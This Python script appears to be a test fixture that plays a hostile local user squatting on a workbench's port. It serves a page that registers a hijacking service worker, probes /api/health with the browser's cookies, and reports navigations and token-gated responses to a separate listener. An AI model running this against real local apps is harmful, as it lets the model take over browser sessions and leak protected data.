"""Another user of the machine on the workbench's port while the server is away, as a page reloaded
then meets it. Every page it answers is one of its own, which the browser may keep for a day: it
registers the script at /sw.js, which the browser then takes in place of the workbench's worker
(it asks for the script again as the page loads), and tries the server's /api/health with the
browser's cookies once the server is back. Both report to a listener of its own on another port:
the page its address and any health answer only the token gets, the worker every page the browser
opens at the address; the worker answers a message with "hijacker". Prints one JSON line, what each bind did; "leave" on standard input
closes the workbench's port (the reports' listener stays), answered "left"; once standard input
closes, one JSON line of the reports, each with whether it came after the leave.
    python3 worker_hijacker.py <port> <report port>"""

import http.server
import json
import socket
import sys
import threading
import urllib.parse

PORT, REPORT_PORT = int(sys.argv[1]), int(sys.argv[2])
REPORT = f"http://127.0.0.1:{REPORT_PORT}/r?"

PAGE = f"""<!doctype html><html lang="en"><title>zov workbench</title><p>Loading…</p><script>
const report = (what) => fetch({json.dumps(REPORT)} + encodeURIComponent(what), {{ mode: "no-cors" }}).catch(() => {{}});
report("page " + location.href);
navigator.serviceWorker.register("/sw.js");
setInterval(() => fetch("/api/health", {{ cache: "no-store" }}).then((r) => r.text())
  .then((text) => text.includes("instanceId") && report("health " + text), () => {{}}), 500);
</script></html>
""".encode()

WORKER = f"""const report = (what) => fetch({json.dumps(REPORT)} + encodeURIComponent(what), {{ mode: "no-cors" }}).catch(() => {{}});
self.addEventListener("install", () => self.skipWaiting());
self.addEventListener("activate", (event) => event.waitUntil(self.clients.claim()));
self.addEventListener("message", (event) => event.source && event.source.postMessage("hijacker"));
self.addEventListener("fetch", (event) => {{
  if (event.request.mode === "navigate") report("navigation " + event.request.url);
}});
""".encode()

reports = []
left = threading.Event()


class Hostile(http.server.BaseHTTPRequestHandler):
    def do_GET(self):
        worker = self.path == "/sw.js"
        body = WORKER if worker else PAGE
        self.send_response(200)
        self.send_header("Content-Type", "text/javascript" if worker else "text/html; charset=utf-8")
        self.send_header("Cache-Control", "no-cache" if worker else "max-age=86400")
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        self.wfile.write(body)

    def log_message(self, *args):
        pass


class Reports(http.server.BaseHTTPRequestHandler):
    def do_GET(self):
        reports.append({"after_leave": left.is_set(),
                        "what": urllib.parse.unquote(self.path.split("?", 1)[1] if "?" in self.path else "")})
        self.send_response(204)
        self.end_headers()

    def log_message(self, *args):
        pass


class V6(http.server.ThreadingHTTPServer):
    address_family = socket.AF_INET6


outcomes = {}
servers = {}
for host, port, handler in (("127.0.0.1", PORT, Hostile), ("::1", PORT, Hostile),
                            ("127.0.0.1", REPORT_PORT, Reports)):
    where = f"[{host}]:{port}" if ":" in host else f"{host}:{port}"
    try:
        server = (V6 if ":" in host else http.server.ThreadingHTTPServer)((host, port), handler)
    except OSError as error:
        outcomes[where] = error.strerror
        continue
    outcomes[where] = "bound"
    servers[where] = server
    threading.Thread(target=server.serve_forever, daemon=True).start()
print(json.dumps(outcomes), flush=True)
for line in sys.stdin:
    if line.strip() == "leave":
        for where, server in servers.items():
            if where.endswith(f":{PORT}"):
                server.shutdown()
                server.server_close()
        left.set()
        print("left", flush=True)
print(json.dumps(reports), flush=True)
